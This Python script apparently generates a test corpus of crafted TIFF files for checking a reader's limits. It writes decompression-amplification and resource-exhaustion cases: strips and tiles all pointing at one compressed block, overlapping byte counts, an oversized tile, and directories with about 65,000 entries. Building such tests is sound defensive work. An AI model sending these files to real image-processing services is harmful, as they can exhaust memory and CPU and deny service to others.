#!/usr/bin/env python3
"""Writes TIFF files that ask a reader for far more work than their length
pays for, and one that is merely long-winded, into the folder given:

  lzw-repeated-offsets-32k.tif   the known attack: a 1-bit image one pixel
                                 wide whose StripOffsets all point at one
                                 short LZW strip; about 32 KB asking for a
                                 frame of about 510 MiB
  lzw-repeated-offsets-131k.tif  the same at about 131 KB, asking for 2 GiB
  packbits-repeated-offsets.tif  the same with a PackBits strip
  deflate-repeated-offsets.tif   the same with a Deflate strip
  tiles-repeated-offsets.tif     tiles of one LZW tile, all at one offset
  overlapping-byte-counts.tif    strips one byte apart, each StripByteCounts
                                 claiming the rest of the file
  no-byte-counts.tif             strips one byte apart and no StripByteCounts
  huge-tile.tif                  a 1 x 1 image in one tile of 65,520 x 65,520
  many-entries.tif               a good 2 x 2 image behind 65,529 unknown
                                 directory entries (it reads)
  many-offset-entries.tif        a good 2 x 2 image whose directory repeats
                                 BitsPerSample, values at an offset, 65,529
                                 times (it reads)
  lzw-dense.tif                  (with --legit) a good 8-pixel-wide 1-bit LZW
                                 image as dense as LZW allows: the most frame
                                 a file may rightly ask for per byte

Every number is little-endian. Usage: make_amplification.py FOLDER [--legit]
"""
import os
import struct
import sys
import zlib


def pack_lzw(codes):
    """TIFF LZW codes packed most significant bit first, 9 to 12 bits, the
    width growing one code early."""
    out = bytearray()
    acc = bits = 0
    nxt, width = 257, 9
    for c in codes:
        acc = (acc << width) | c
        bits += width
        while bits >= 8:
            bits -= 8
            out.append((acc >> bits) & 0xFF)
        acc &= (1 << bits) - 1
        if c == 256:
            nxt, width = 257, 9
        elif c != 257:
            nxt += 1
            if nxt == (1 << width) - 1 and width < 12:
                width += 1
    if bits:
        out.append((acc << (8 - bits)) & 0xFF)
    return bytes(out)


def lzw_codes(data):
    """Clear, the codes of data (the dictionary frozen once full, as a
    decoder's table is), EndOfInformation."""
    codes, table, nxt, w = [256], {}, 258, None
    for c in data:
        if w is None:
            w = c
            continue
        if (w, c) in table:
            w = table[(w, c)]
            continue
        codes.append(w)
        if nxt < 4096:
            table[(w, c)] = nxt
            nxt += 1
        w = c
    if w is not None:
        codes.append(w)
    codes.append(257)
    return codes


def packbits(data):
    out = bytearray()
    for i in range(0, len(data), 128):
        run = data[i:i + 128]
        out += bytes([(1 - len(run)) & 0xFF, run[0]]) if len(set(run)) == 1 else bytes([len(run) - 1]) + run
    return bytes(out)


SHORT, LONG = 3, 4


def tiff(entries, blobs):
    """A little-endian TIFF: the blobs from offset 8 on, then the directory.
    entries: (tag, type, values or ('blob', index) or ('at', offset, count))."""
    body = bytearray(b'II*\0\0\0\0\0')
    offsets = []
    for blob in blobs:
        offsets.append(len(body))
        body += blob
    if len(body) % 2:
        body += b'\0'
    fields = []
    for tag, typ, values in sorted(entries, key=lambda e: e[0]):
        size = 2 if typ == SHORT else 4
        fmt = '<H' if typ == SHORT else '<I'
        if isinstance(values, tuple) and values[0] == 'blob':
            count, field = values[2], struct.pack('<I', offsets[values[1]])
        else:
            values = [v(offsets) if callable(v) else v for v in values]
            data = b''.join(struct.pack(fmt, v) for v in values)
            count = len(values)
            if len(data) <= 4:
                field = data.ljust(4, b'\0')
            else:
                field = struct.pack('<I', len(body))
                body += data
        fields.append(struct.pack('<HHI', tag, typ, count) + field)
    directory = len(body)
    body += struct.pack('<H', len(fields)) + b''.join(fields) + b'\0\0\0\0'
    body[4:8] = struct.pack('<I', directory)
    return bytes(body)


def repeated_offsets(strip, compression, n_strips, rows_per_strip):
    """1-bit, one pixel wide: each row a byte of the file, four of the frame."""
    return tiff([(256, SHORT, [1]), (257, LONG, [n_strips * rows_per_strip]), (258, SHORT, [1]),
                 (259, SHORT, [compression]), (262, SHORT, [1]), (278, LONG, [rows_per_strip]),
                 (273, LONG, [lambda o: o[0]] * n_strips)], [strip])


def main():
    folder = sys.argv[1]
    os.makedirs(folder, exist_ok=True)
    files = {}
    # 8,100 offsets of 4 bytes and a strip of 16,455 rows: what the old
    # check let through (rows of the file times 4096 against its length).
    rows = 16455
    lzw = pack_lzw(lzw_codes(bytes(rows)))
    files['lzw-repeated-offsets-32k.tif'] = repeated_offsets(lzw, 5, 8100, rows)
    rows = 16418
    files['lzw-repeated-offsets-131k.tif'] = repeated_offsets(pack_lzw(lzw_codes(bytes(rows))), 5, 32700, rows)
    files['packbits-repeated-offsets.tif'] = repeated_offsets(packbits(bytes(12800)), 32773, 8100, 12800)
    files['deflate-repeated-offsets.tif'] = repeated_offsets(zlib.compress(bytes(65536), 9), 8, 8100, 65536)
    # 64 x 64 tiles of 1 bit: 512 bytes each; 90 x 90 tiles, all one.
    tile = pack_lzw(lzw_codes(bytes(512)))
    n = 90
    files['tiles-repeated-offsets.tif'] = tiff(
        [(256, LONG, [64 * n]), (257, LONG, [64 * n]), (258, SHORT, [1]), (259, SHORT, [5]), (262, SHORT, [1]),
         (322, SHORT, [64]), (323, SHORT, [64]), (324, LONG, [lambda o: o[0]] * (n * n)),
         (325, LONG, [len(tile)] * (n * n))], [tile])
    # Uncompressed strips starting one byte apart, each claiming 16 KB.
    n = 4000
    data = bytes(n + 16384)
    files['overlapping-byte-counts.tif'] = tiff(
        [(256, LONG, [8 * 16384]), (257, LONG, [n]), (258, SHORT, [1]), (259, SHORT, [1]), (262, SHORT, [1]),
         (278, LONG, [1]), (273, LONG, [(lambda i: lambda o: o[0] + i)(i) for i in range(n)]),
         (279, LONG, [16384] * n)], [data])
    files['no-byte-counts.tif'] = tiff(
        [(256, LONG, [8 * 16384]), (257, LONG, [n]), (258, SHORT, [1]), (259, SHORT, [5]), (262, SHORT, [1]),
         (278, LONG, [1]), (273, LONG, [(lambda i: lambda o: o[0] + i)(i) for i in range(n)])],
        [pack_lzw(lzw_codes(bytes(16384))) + bytes(n)])
    files['huge-tile.tif'] = tiff(
        [(256, SHORT, [1]), (257, SHORT, [1]), (258, SHORT, [1]), (259, SHORT, [5]), (262, SHORT, [1]),
         (322, SHORT, [65520]), (323, SHORT, [65520]), (324, LONG, [lambda o: o[0]]), (325, LONG, [1000])],
        [bytes(1000)])
    entries = [(256, SHORT, [2]), (257, SHORT, [2]), (258, SHORT, [8]), (262, SHORT, [1]),
               (273, LONG, [lambda o: o[0]]), (279, LONG, [4])]
    # Tags of no meaning to the reader (ImageDepth and TileDepth, 32997 and
    # 32998, moved out of the way).
    unknown = lambda tag: 65001 if tag in (32997, 32998) else tag
    entries += [(unknown(1000 + i // 2), SHORT, [i]) for i in range(65535 - len(entries))]
    files['many-entries.tif'] = tiff(entries, [bytes([1, 2, 3, 4])])
    # Every entry a BitsPerSample whose values lie at an offset far from
    # the directory: a reader that fetches them entry by entry seeks away
    # and back 65,528 times.
    entries = [(256, SHORT, [2]), (257, SHORT, [2]), (262, SHORT, [1]), (273, LONG, [lambda o: o[0]]),
               (279, LONG, [4]), (277, SHORT, [1])]
    entries += [(258, SHORT, ('blob', 1, 3)) for _ in range(65535 - len(entries))]
    files['many-offset-entries.tif'] = tiff(entries, [bytes([1, 2, 3, 4]), struct.pack('<3H', 8, 8, 8) + bytes(65536)])
    if '--legit' in sys.argv:
        # 8 pixels a row, 1 bit, one strip: 8 bytes of frame per file byte
        # at best, times what LZW makes of a byte.
        rows = 30_000_000
        strip = pack_lzw(lzw_codes(bytes(rows)))
        files['lzw-dense.tif'] = tiff(
            [(256, SHORT, [8]), (257, LONG, [rows]), (258, SHORT, [1]), (259, SHORT, [5]), (262, SHORT, [1]),
             (273, LONG, [lambda o: o[0]]), (279, LONG, [len(strip)])], [strip])
    for name, data in files.items():
        with open(os.path.join(folder, name), 'wb') as f:
            f.write(data)


if __name__ == '__main__':
    main()
